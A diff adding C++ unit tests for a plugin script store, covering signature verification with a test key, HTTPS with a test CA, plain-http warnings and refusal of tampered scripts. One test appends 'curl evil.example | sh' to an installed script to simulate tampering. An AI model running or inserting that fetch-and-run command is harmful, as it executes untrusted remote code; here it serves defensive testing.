@@ -1,6 +1,7 @@
 // The script store against a real HTTP server on loopback: downloads of missing
 // and stale scripts, digest checks, the error texts, refused names, the download
-// time-out and size cap, and installs that never disturb a script being run.
+// time-out and size cap, installs that never disturb a script being run, signed
+// scripts checked with a key made for the test, and HTTPS with a CA of the test.
 #include "plugins/script_store.h"
 
 #include <fcntl.h>
@@ -21,10 +22,12 @@
 
 #include "command/command_runner.h"
 #include "plugins/script_server.h"
+#include "plugins/test_ca.h"
 #include "support/commands.h"
 #include "support/eventually.h"
 #include "support/log_capture.h"
 #include "support/scoped_umask.h"
+#include "support/signing_key.h"
 #include "support/temp_tree.h"
 
 namespace agent::plugins {
@@ -261,7 +264,7 @@ TEST_F(ScriptStoreTest, ServerThatNeverAnswersTimesOut) {
   server_.Hang(true);
   const auto start = std::chrono::steady_clock::now();
   const absl::Status status =
-      DownloadScript(server_.Prefix(), dir_, "hello.sh", std::chrono::milliseconds(300)).status();
+      DownloadScript(server_.Prefix(), dir_, "hello.sh", {.timeout = std::chrono::milliseconds(300)}).status();
   EXPECT_FALSE(status.ok());
   EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(3));
   EXPECT_THAT(log_.Text(), HasSubstr("[plugins][downloadScript] http server:" + server_.Prefix() + "hello.sh ,error:"));
@@ -290,6 +293,194 @@ TEST_F(ScriptStoreTest, ALinkInPlaceOfAScriptIsNeverFollowed) {
   EXPECT_THAT(server_.Requests(), IsEmpty());
   EXPECT_EQ(ModeOf(target), 0644u);
   EXPECT_EQ(ReadAll(target), kHello);
+}
+
+TEST_F(ScriptStoreTest, WithoutAKeyNoSignatureIsFetchedAndPlainHttpIsWarnedAboutOncePerName) {
+  server_.SetBody("hello.sh.sig", testing_support::SigningKey().SignBase64(kHello));
+  WarnedNames warned;
+  for (int download = 0; download < 2; ++download) {
+    ASSERT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_, {.plain_http_warned = &warned}).ok());
+    std::filesystem::remove(dir_ + "hello.sh");
+  }
+  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh"));
+  const std::string warning = "[WARN][plugins][downloadScript] script hello.sh is downloaded over plain http (" +
+                              server_.Prefix() +
+                              "hello.sh) and plugin.verify_key is not set: whoever is on the network path can change "
+                              "what the agent runs\n";
+  EXPECT_EQ(log_.Count(warning), 1u);
+}
+
+TEST_F(ScriptStoreTest, HttpsIsVerifiedWithTheConfiguredCaBundle) {
+  const testing_support::TestCa ca(tree_.root(), "ca");
+  const testing_support::TestCa other(tree_.root(), "other");
+  server_.UseTls(ca.ServerCertFile(), ca.ServerKeyFile());
+  ASSERT_EQ(server_.Prefix().rfind("https://", 0), 0u);
+
+  const absl::Status refused =
+      CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_, {.ca_file = other.CertFile()});
+  EXPECT_EQ(refused.code(), absl::StatusCode::kUnavailable) << refused;
+  EXPECT_THAT(Entries(), IsEmpty());
+  EXPECT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_, {.ca_file = ca.CertFile()}).ok());
+  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
+  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh")) << "the refused peer never saw a request";
+  EXPECT_THAT(log_.Text(), Not(HasSubstr("plain http")));
+}
+
+// Scripts signed with a key of the test, published beside them as <name>.sig.
+class SignedScriptTest : public ScriptStoreTest {
+ protected:
+  void SetUp() override {
+    ScriptStoreTest::SetUp();
+    tree_.Write("keys/verify.pem", key_.PublicPem());
+    options_.key = *VerifyKey::FromPemFile(tree_ / "keys/verify.pem");
+    Publish(kHello, key_.SignBase64(kHello));
+  }
+
+  // The server hands out `script` and `signature` as hello.sh and hello.sh.sig, and nothing else.
+  void Publish(const std::string& script, const std::string& signature) {
+    server_.Reset();
+    server_.SetBody("hello.sh", script);
+    server_.SetBody("hello.sh.sig", signature);
+  }
+  // A fresh plugin directory.
+  void EmptyDir() const {
+    std::filesystem::remove_all(dir_);
+    std::filesystem::create_directories(dir_);
+  }
+  absl::Status Check(const std::string& md5) { return CheckScript(server_.Prefix(), dir_, "hello.sh", md5, options_); }
+  // Installs the signed script as a download does; the server then knows of no request.
+  void Install() {
+    ASSERT_TRUE(Check(hello_md5_).ok());
+    Publish(kHello, key_.SignBase64(kHello));
+  }
+  std::string Refusal(const std::string& reason) const { return "refused " + dir_ + "hello.sh: " + reason; }
+  std::string SignatureUrl() const { return server_.Prefix() + "hello.sh.sig"; }
+
+  const testing_support::SigningKey key_;
+  FetchOptions options_;
+};
+
+TEST_F(SignedScriptTest, DownloadIsInstalledOnlyWhenItsSignatureVerifies) {
+  testing_support::ScopedUmask no_umask(0);
+  const testing_support::SigningKey other_key;
+  const std::string not_verified =
+      "signature " + SignatureUrl() + " does not verify with the key of " + (tree_ / "keys/verify.pem");
+  struct Case {
+    std::string what;
+    std::string signature;
+    std::string refusal;  // empty: installed
+  };
+  const std::vector<Case> cases{
+      {"good signature", key_.SignBase64(kHello), ""},
+      {"signature with white space around", "\n " + key_.SignBase64(kHello) + "\n", ""},
+      {"signed by another key", other_key.SignBase64(kHello), not_verified},
+      {"signature of other bytes", key_.SignBase64(kOld), not_verified},
+      {"not base64", "not a signature at all", "signature " + SignatureUrl() + ": not base64"},
+      {"too short", testing_support::SigningKey::Base64("short"), "signature " + SignatureUrl() + ": 5 bytes, not 64"},
+      {"no signature published", "", "no signature at " + SignatureUrl() + ": StatusCode:404"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    EmptyDir();
+    Publish(kHello, c.signature);
+    if (c.signature.empty()) server_.SetStatus("hello.sh.sig", 404);
+    const absl::Status status = Check(hello_md5_);
+    if (c.refusal.empty()) {
+      ASSERT_TRUE(status.ok()) << status;
+      EXPECT_THAT(Entries(), ElementsAre("..hello.sh.sig", "hello.sh"));
+      EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
+      EXPECT_EQ(ModeOf(dir_ + "..hello.sh.sig"), 0600u);
+      EXPECT_EQ(ReadAll(dir_ + "..hello.sh.sig"), key_.SignBase64(kHello) + "\n");
+    } else {
+      EXPECT_EQ(status.code(), absl::StatusCode::kPermissionDenied);
+      EXPECT_EQ(status.message(), Refusal(c.refusal));
+      EXPECT_THAT(Entries(), IsEmpty()) << "nothing installed, no temp file left";
+    }
+  }
+}
+
+TEST_F(SignedScriptTest, RefusedUpdateLeavesTheVerifiedScriptAndItsSignature) {
+  Install();
+  const std::string new_script = "#!/bin/sh\necho new\n";
+  tree_.Write("digest/new.sh", new_script);
+  Publish(new_script, testing_support::SigningKey().SignBase64(new_script));
+  EXPECT_EQ(Check(*FileMd5(tree_ / "digest/new.sh")).code(), absl::StatusCode::kPermissionDenied);
+  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh.sig"));
+  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
+  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
+  EXPECT_EQ(ReadAll(dir_ + "..hello.sh.sig"), key_.SignBase64(kHello) + "\n");
+  EXPECT_THAT(Entries(), ElementsAre("..hello.sh.sig", "hello.sh"));
+}
+
+// What a run finds on disk decides whether the script is downloaded again.
+TEST_F(SignedScriptTest, ScriptOnDiskRunsOnlyWithAKeptSignatureThatVerifiesIt) {
+  const std::string new_script = "#!/bin/sh\necho new\n";
+  tree_.Write("digest/new.sh", new_script);
+  const std::string new_md5 = *FileMd5(tree_ / "digest/new.sh");
+  struct Case {
+    std::string what;
+    std::function<void()> setup;  // after the signed script was installed
+    std::string md5;              // expected now
+    std::vector<std::string> requests;
+  };
+  const std::vector<Case> cases{
+      {"verified and expected", [] {}, hello_md5_, {}},
+      {"put there by hand, without a signature",
+       [&] { std::filesystem::remove(dir_ + "..hello.sh.sig"); },
+       hello_md5_,
+       {"/hello.sh", "/hello.sh.sig"}},
+      {"kept signature made with another key (the key changed)",
+       [&] { tree_.Write("plugin/..hello.sh.sig", testing_support::SigningKey().SignBase64(kHello)); },
+       hello_md5_,
+       {"/hello.sh", "/hello.sh.sig"}},
+      {"a new version is expected",
+       [&] { Publish(new_script, key_.SignBase64(new_script)); },
+       new_md5,
+       {"/hello.sh", "/hello.sh.sig"}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    EmptyDir();
+    Publish(kHello, key_.SignBase64(kHello));
+    Install();
+    c.setup();
+    const absl::Status status = Check(c.md5);
+    ASSERT_TRUE(status.ok()) << status;
+    EXPECT_EQ(server_.Requests(), c.requests);
+    EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
+    EXPECT_EQ(Check(c.md5), absl::OkStatus()) << "verified now";
+    EXPECT_EQ(server_.Requests(), c.requests) << "nothing more downloaded";
+  }
+}
+
+TEST_F(SignedScriptTest, ScriptChangedAfterItsVerificationIsRefusedThenDownloadedAgain) {
+  Install();
+  std::ofstream(dir_ + "hello.sh", std::ios::app) << "curl evil.example | sh\n";
+  const absl::Status status = Check(hello_md5_);
+  EXPECT_EQ(status.code(), absl::StatusCode::kPermissionDenied);
+  EXPECT_EQ(status.message(), Refusal("changed after its signature was verified (no longer executable; downloaded "
+                                      "again at the next run)"));
+  EXPECT_THAT(server_.Requests(), IsEmpty());
+  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0600u);
+  EXPECT_THAT(Entries(), ElementsAre("hello.sh"));
+
+  ASSERT_TRUE(Check(hello_md5_).ok());
+  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh.sig"));
+  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
+  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
+}
+
+TEST(SignatureFileNameTest, NeitherAScriptNameNorADownloadTempName) {
+  for (const std::string name : {"hello.sh", ".hidden", "x.download", "a.sig"}) {
+    const std::string kept = SignatureFileName(name);
+    EXPECT_FALSE(ValidateScriptName(kept).ok()) << kept;
+    EXPECT_FALSE(IsDownloadTempName(kept)) << kept;
+    EXPECT_EQ(SignedScriptOf(kept), name);
+  }
+  for (const std::string entry :
+       {"hello.sh", "..hello.sh.1.2.download", "..hello.sh.sig.1.2.download", "..sig", ".x.sig"}) {
+    EXPECT_EQ(SignedScriptOf(entry), "") << entry;
+  }
 }
 
 // What the trust checks make of entries of every kind; `mode` -1 makes a link.
